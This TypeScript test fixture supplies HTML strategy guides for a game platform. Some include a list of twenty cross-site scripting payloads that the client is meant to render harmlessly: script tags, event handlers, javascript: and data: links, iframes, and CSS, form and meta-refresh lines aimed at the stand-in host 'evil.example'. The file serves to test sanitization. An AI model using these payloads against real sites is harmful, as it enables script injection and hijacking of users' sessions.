import { picturePath } from './catalog';

/*
 * The strategy guides as the platform's editors leave them: HTML pasted from a rich-text editor,
 * with empty paragraphs, line breaks between tags, bold step titles and pictures. One edition's
 * guide also carries what a careless or hostile editor can paste, which the client must render
 * harmlessly.
 */

/** The host that hostile snippets try to reach; no request may ever go there. */
export const FOREIGN_HOST = 'evil.example';

/**
 * Hostile snippets: each would run code (it sets `window.__pwned` to its number) or reach the
 * foreign host if the client rendered it as it stands. Clicking its links must do neither.
 */
export const HOSTILE_SNIPPETS: readonly string[] = [
  '<script>window.__pwned=1</script><p>脚本段落</p>',
  '<img src="x" onerror="window.__pwned=2"><p>图片错误处理</p>',
  '<p><a href="javascript:window.__pwned=3">脚本链接</a></p>',
  '<p><a href="data:text/html,&lt;script&gt;parent.__pwned=4&lt;/script&gt;">数据链接</a></p>',
  '<svg onload="window.__pwned=5"><circle r="5"></circle></svg><p>矢量图加载</p>',
  '<svg><script>window.__pwned=6</script></svg><p>矢量图脚本</p>',
  '<svg><a href="javascript:window.__pwned=7"><text y="20">矢量链接</text></a></svg>',
  '<iframe src="javascript:parent.__pwned=8"></iframe><p>内嵌框架</p>',
  '<iframe srcdoc="&lt;script&gt;parent.__pwned=9&lt;/script&gt;"></iframe><p>内嵌文档</p>',
  `<div style="background:url(http://${FOREIGN_HOST}/10.png)">背景图片</div>`,
  `<style>@import url(http://${FOREIGN_HOST}/11.css);p{background:url(http://${FOREIGN_HOST}/11.png)}</style><p>样式表</p>`,
  `<link rel="stylesheet" href="http://${FOREIGN_HOST}/12.css"><p>外部样式</p>`,
  `<p><img src="data:image/svg+xml,&lt;svg xmlns='http://www.w3.org/2000/svg' onload='parent.__pwned=13'/&gt;">数据图片</p>`,
  `<object data="http://${FOREIGN_HOST}/14.swf"></object><embed src="http://${FOREIGN_HOST}/14.swf"><p>插件</p>`,
  `<form action="http://${FOREIGN_HOST}/15"><button>领取礼包</button></form>`,
  `<meta http-equiv="refresh" content="0;url=http://${FOREIGN_HOST}/16"><p>自动跳转</p>`,
  `<base href="http://${FOREIGN_HOST}/"><p><img src="17.png">相对地址</p>`,
  '<details open ontoggle="window.__pwned=18"><summary>展开</summary>内容</details>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=19"></style></mglyph></table></mtext></math>',
  `<p><img srcset="http://${FOREIGN_HOST}/20.png 1x" alt="多倍图"><a href="https://bbs.example/t/20" onclick="window.__pwned=20">论坛帖子</a></p>`,
];

/** A guide as the editor stores it, from its plain-text steps (one a line). */
export function richStrategyOf(editionId: number, strategy: string): string {
  const steps = strategy
    .split('\n')
    .map((line) => `<p><strong>${line.slice(0, 2)}</strong>${line.slice(2)}</p>\n`)
    .join('<p> </p>\n');
  const picture = `<p><img src="${picturePath('shot', `${editionId}-2`)}" alt=""></p>`;
  return `<section>\n${steps}</section>\n<div>\t</div>\n${picture}\n<p></p>`;
}

/** The edition whose guide holds hostile snippets among its steps. */
export const HOSTILE_EDITION_ID = 101;

/** The hostile edition's guide: its steps, then a few of the hostile snippets. */
export function hostileStrategyOf(editionId: number, strategy: string): string {
  return richStrategyOf(editionId, strategy) + HOSTILE_SNIPPETS.slice(0, 8).join('\n');
}
